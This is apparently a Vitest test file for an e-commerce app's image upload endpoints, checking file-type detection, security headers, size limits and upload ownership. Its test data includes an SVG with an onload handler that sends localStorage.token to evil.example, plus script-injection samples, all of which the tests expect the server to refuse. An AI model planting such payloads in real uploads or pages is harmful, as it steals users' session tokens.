// @vitest-environment node
import { describe, expect, it } from 'vitest'
import { createApp } from './app'
import { MAX_UPLOAD_BYTES } from './upload-body'

type StandIn = ReturnType<typeof createApp>

/**
 * Builds file contents from texts and byte lists. A text gives one byte per character, which holds
 * for ASCII only, since Uint8Array keeps just the low eight bits of a code.
 */
const bytes = (...parts: Array<string | number[]>) => new Uint8Array(parts.flatMap((part) => (typeof part === 'string' ? [...part].map((ch) => ch.charCodeAt(0)) : part)))

/**
 * These samples are only the opening bytes of a picture, not pictures that could be decoded. That
 * is enough, because pictureType looks at nothing but the signature.
 */
const jpeg = bytes([0xff, 0xd8, 0xff, 0xe0, 0, 0x10], 'JFIF')
const png = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d], 'IHDR')
const gif = bytes('GIF89a', [1, 0, 1, 0])
/**
 * The four bytes between the two texts put WEBP at offset 8, where pictureType looks for it.
 */
const webp = bytes('RIFF', [0x24, 0, 0, 0], 'WEBPVP8 ')
const svg = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil.example/\'+localStorage.token)"><script>alert(1)</script></svg>')

async function upload(standIn: StandIn, endpoint: string, file: Blob, name: string, memberId = 1) {
  const token = 'upload-test-' + memberId
  standIn.db.sessions.set(token, memberId)
  const form = new FormData()
  form.append('file', file, name)
  // No Content-Type is given: the request derives it from the form, together with the boundary
  // that the parser needs.
  const response = await standIn.app.request('/service/' + endpoint, { method: 'POST', headers: { 'X-Token': token }, body: form })
  return (await response.json()) as { code: number; msg: string; data: { img: string } | null }
}

describe('uploads', () => {
  // The last row shows that the bytes decide: a PNG called notes.txt and declared as text still
  // gets a .png path.
  it.each([
    ['JPEG', jpeg, 'a.jpg', 'image/jpeg', /\.jpg$/],
    ['PNG', png, 'a.png', 'image/png', /\.png$/],
    ['GIF', gif, 'a.gif', 'image/gif', /\.gif$/],
    ['WebP', webp, 'a.webp', 'image/webp', /\.webp$/],
    ['PNG named and declared as something else', png, 'notes.txt', 'text/plain', /\.png$/]
  ])('keeps a %s and serves it with the type found, not sniffed and not run', async (_kind, content, name, declared, path) => {
    const standIn = createApp()
    for (const endpoint of ['uploadUserIco', 'uploadCommonImg', 'uploadRefundsImg']) {
      const answer = await upload(standIn, endpoint, new Blob([content], { type: declared }), name)
      expect(answer.code).toBe(0)
      expect(answer.data!.img).toMatch(path)
      // The stored path is relative, hence the slash in front.
      const served = await standIn.app.request('/' + answer.data!.img)
      expect(served.headers.get('Content-Type')).toBe(standIn.db.uploads.get(answer.data!.img)!.type)
      expect(served.headers.get('X-Content-Type-Options')).toBe('nosniff')
      expect(served.headers.get('Content-Security-Policy')).toMatch(/default-src 'none'.*sandbox/)
      expect(new Uint8Array(await served.arrayBuffer())).toEqual(content)
    }
  })

  // The empty file is refused for its size before its type is looked at. The last row is 16 bytes
  // over 8 MB, which still fits the framing allowance of uploadBodyLimit, so it is storeUpload
  // that refuses it.
  it.each([
    ['an SVG with a script, named and declared as a PNG', new Blob([svg], { type: 'image/png' }), 'a.png', '请上传JPG、PNG、GIF或WebP格式的图片'],
    ['an SVG as itself', new Blob([svg], { type: 'image/svg+xml' }), 'a.svg', '请上传JPG、PNG、GIF或WebP格式的图片'],
    ['an HTML page', new Blob(['<html><script>alert(1)</script></html>'], { type: 'image/jpeg' }), 'a.jpg', '请上传JPG、PNG、GIF或WebP格式的图片'],
    ['a cut PNG signature', new Blob([png.slice(0, 4)], { type: 'image/png' }), 'a.png', '请上传JPG、PNG、GIF或WebP格式的图片'],
    ['a RIFF file that is no WebP', new Blob([bytes('RIFF', [0, 0, 0, 0], 'WAVEfmt ')], { type: 'image/webp' }), 'a.webp', '请上传JPG、PNG、GIF或WebP格式的图片'],
    ['an empty file', new Blob([], { type: 'image/png' }), 'a.png', '请选择图片！'],
    ['a picture over 8 MB', new Blob([png, new Uint8Array(MAX_UPLOAD_BYTES)], { type: 'image/png' }), 'a.png', '图片不能超过8M']
  ])('refuses %s with a message, on every upload endpoint', async (_name, file, name, message) => {
    const standIn = createApp()
    for (const endpoint of ['uploadUserIco', 'uploadCommonImg', 'uploadRefundsImg']) {
      const answer = await upload(standIn, endpoint, file, name)
      expect([answer.code, answer.msg]).toEqual([1, message])
      // A refusal must also leave nothing behind in memory.
      expect(standIn.db.uploads.size).toBe(0)
    }
  })

  it('reads a too-large upload to its end before it refuses it, so that a browser still sending sees the answer', async () => {
    const standIn = createApp()
    standIn.db.sessions.set('drain', 1)
    const form = new FormData()
    // a megabyte over the limit: more than the framing allowance around a picture
    form.append('file', new Blob([png, new Uint8Array(MAX_UPLOAD_BYTES + 1024 * 1024)], { type: 'image/png' }), 'a.png')
    // Built only to turn the form into multipart bytes. Its Content-Type is reused below, because
    // the boundary in it must match those bytes.
    const request = new Request('http://stand-in/service/uploadUserIco', { method: 'POST', headers: { 'X-Token': 'drain' }, body: form })
    const whole = new Uint8Array(await request.arrayBuffer())
    let sent = 0
    // sent in chunks without a length, as a browser streams it
    const body = new ReadableStream<Uint8Array>({
      pull(controller) {
        if (sent >= whole.length) return controller.close()
        // subarray stops at the end of the data, so the last chunk may be shorter, while sent
        // still grows by the full 64 KB and can pass the length.
        controller.enqueue(whole.subarray(sent, sent + 64 * 1024))
        sent += 64 * 1024
      }
    })
    // Node accepts a stream as a request body only with duplex set to "half". The body is about 9
    // MB, above the limit but far below the point where uploadBodyLimit stops reading, so it is
    // read out in full.
    const response = await standIn.app.request('/service/uploadUserIco', {
      method: 'POST',
      headers: { 'X-Token': 'drain', 'Content-Type': request.headers.get('Content-Type')! },
      body,
      duplex: 'half'
    } as RequestInit)
    // Had the reading stopped at the limit, the stream would not have been pulled this far.
    expect(sent).toBeGreaterThanOrEqual(whole.length)
    expect(await response.json()).toMatchObject({ code: 1, msg: '图片不能超过8M' })
    expect(standIn.db.uploads.size).toBe(0)
  })

  it('keeps a picture of exactly 8 MB', async () => {
    const standIn = createApp()
    // 8 MB less the 16 bytes of the PNG head gives exactly the limit, which is still allowed
    // because storeUpload refuses only sizes above it.
    const answer = await upload(standIn, 'uploadCommonImg', new Blob([png, new Uint8Array(MAX_UPLOAD_BYTES - png.length)]), 'a.png')
    expect(answer.code).toBe(0)
  })

  it("lets an evaluation and an after-sale request name only the member's own uploads", async () => {
    const standIn = createApp()
    const call = async (endpoint: string, body: object, memberId = 1) => {
      standIn.db.sessions.set('t' + memberId, memberId)
      const response = await standIn.app.request('/service/' + endpoint, { method: 'POST', headers: { 'Content-Type': 'application/json', 'X-Token': 't' + memberId }, body: JSON.stringify(body) })
      return (await response.json()) as { code: number; msg: string }
    }
    // Both files have the same bytes, yet each upload gets its own random path and owner, so
    // ownership is the only difference between them.
    const others = (await upload(standIn, 'uploadCommonImg', new Blob([png]), 'a.png', 2)).data!.img
    const own = (await upload(standIn, 'uploadCommonImg', new Blob([png]), 'a.png', 1)).data!.img
    // One foreign path is enough to refuse the whole list, even next to an own one.
    expect(await call('updateCommonGoods', { id: 701, point: 5, contents: '好', _imgList: `${own},${others}` })).toMatchObject({ code: 1, msg: '图片不存在，请重新上传' })
    expect(await call('updateRefunds', { order_id: 13, order_goods_id: String(standIn.db.orders.orders.find((o) => o.id === 13)!.lines[1].id), type: 'fix', content: '坏了', _imgList: others })).toMatchObject({ code: 1, msg: '图片不存在，请重新上传' })
    // The same evaluation goes through with the own picture alone, so the foreign path was what
    // caused the refusal.
    expect(await call('updateCommonGoods', { id: 701, point: 5, contents: '好', _imgList: own })).toMatchObject({ code: 0 })
  })
})
